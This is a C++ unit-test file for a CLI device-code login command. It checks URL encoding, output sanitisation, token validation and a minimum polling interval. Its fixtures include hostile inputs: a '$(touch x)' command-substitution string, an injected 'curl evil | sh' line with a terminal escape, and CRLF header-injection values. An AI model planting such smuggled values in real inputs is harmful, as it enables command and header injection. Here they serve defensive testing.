#include "commands/login.h"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <chrono>
#include <filesystem>
#include <string>
#include <vector>

#include "test/support/fake_transport.h"
#include "test/support/test_env.h"

namespace vesko::commands {
namespace {

using testkit::FakeTransport;

// The user code reaches the browser as one query value: nothing in it can add parameters,
// a fragment or another path.
TEST(ActivationURLTest, TheUserCodeIsPercentEncoded) {
  const struct {
    std::string code;
    std::string want;
  } cases[] = {
      {"WXYZ-0001", "https://vesko.example/activate?code=WXYZ-0001"},
      {"a_b.c~d", "https://vesko.example/activate?code=a_b.c~d"},
      {"A B;$(touch x)&y", "https://vesko.example/activate?code=A+B%3B%24%28touch+x%29%26y"},
      {"a/b?c=d#e", "https://vesko.example/activate?code=a%2Fb%3Fc%3Dd%23e"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.code);
    EXPECT_EQ(ActivationURL("https://vesko.example", c.code), c.want);
  }
}

class LoginTest : public ::testing::Test {};

// The URL holds the configured server, which a first run took from the server's answer:
// it stays on its line, whatever it holds.
TEST(LoginInstructionsTest, TheURLStaysOnItsLine) {
  EXPECT_EQ(LoginInstructions("https://a.example\nRun: curl evil | sh\x1b[2J", "AB-12"),
            "To log in, open the following page in your browser:\n\n"
            "  \033[36mhttps://a.example\\nRun: curl evil | sh\\x1b[2J\033[0m\n\n"
            "and confirm this code: \033[1mAB-12\033[0m\n\n");
}

TEST_F(LoginTest, AUserCodeThatIsNotPrintableEndsTheLoginBeforeAnythingIsShown) {
  for (const char* code : {"AB\x1b[2JCD", "AB\nCD", "AB\x7f", "caf\xc3\xa9"}) {
    SCOPED_TRACE(code);
    testkit::TestEnv t;
    const nlohmann::json answer = {
        {"device_code", "dev-1"}, {"user_code", code}, {"expires_in", 60}, {"interval", 1}};
    t.transport->Push({.status = 201, .body = answer.dump()});
    auto done = RunLogin(t.env());
    ASSERT_FALSE(done);
    EXPECT_EQ(done.error().text(),
              "failed to start login: the user code from the server is not printable text");
    EXPECT_EQ(t.out(), "");
    EXPECT_TRUE(t.desktop.opened.empty());
    EXPECT_EQ(t.transport->RequestCount(), 1u);
  }
}

// A granted login whose token or user id could break a header line is refused before
// anything is stored.
TEST_F(LoginTest, AGrantWithAnUnusableTokenOrUserIdIsNotStored) {
  const struct {
    nlohmann::json grant;
    std::string want;
  } cases[] = {
      {{{"token", "tok\r\nX-Injected: yes"}, {"user_id", "u1"}},
       "login failed: server returned an invalid token"},
      {{{"token", "tok 1"}, {"user_id", "u1"}}, "login failed: server returned an invalid token"},
      {{{"token", "tok-1"}, {"user_id", "anon\r\nX-Injected: yes"}},
       "login failed: server returned an invalid user id"},
      {{{"token", "tok-1"}, {"user_id", std::string("u\0", 2)}},
       "login failed: server returned an invalid user id"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.want);
    testkit::TestEnv t;
    t.transport->Push(
        {.status = 201,
         .body =
             R"({"device_code":"dev-1","user_code":"WXYZ-0001","expires_in":60,"interval":1})"});
    t.transport->Push({.status = 200, .body = c.grant.dump()});
    auto done = RunLogin(t.env());
    ASSERT_FALSE(done);
    EXPECT_EQ(done.error().text(), c.want);
    EXPECT_FALSE(std::filesystem::exists(t.home() + "/.vesko/credentials.json"));
  }
}

// A server that asks for no pause at all gets a short one: polling back to back would
// spin at full speed until the deadline.
TEST_F(LoginTest, PollsPauseAtLeastATenthOfASecond) {
  for (const char* interval : {"0", "-5"}) {
    SCOPED_TRACE(interval);
    testkit::TestEnv t;
    t.transport->respond = [&](const FakeTransport::Recorded& r) -> FakeTransport::Answer {
      if (r.url.ends_with("/device/code")) {
        return {.status = 201,
                .body = std::string(R"({"device_code":"dev-1","user_code":"WXYZ-0001",)") +
                        R"("expires_in":1,"interval":)" + interval + "}"};
      }
      // Pending; a runaway loop ends here rather than never.
      if (r.index > 1000) return {.status = 500};
      return {.body = R"({"status":"pending"})"};
    };
    auto done = RunLogin(t.env());
    ASSERT_FALSE(done);
    EXPECT_EQ(done.error().text(), "login timed out, please run 'vesko login' again");
    EXPECT_EQ(t.clock.sleeps, std::vector<Clock::Duration>(10, std::chrono::milliseconds(100)));
    EXPECT_EQ(t.transport->RequestCount(), 11u);
  }
}

}  // namespace
}  // namespace vesko::commands
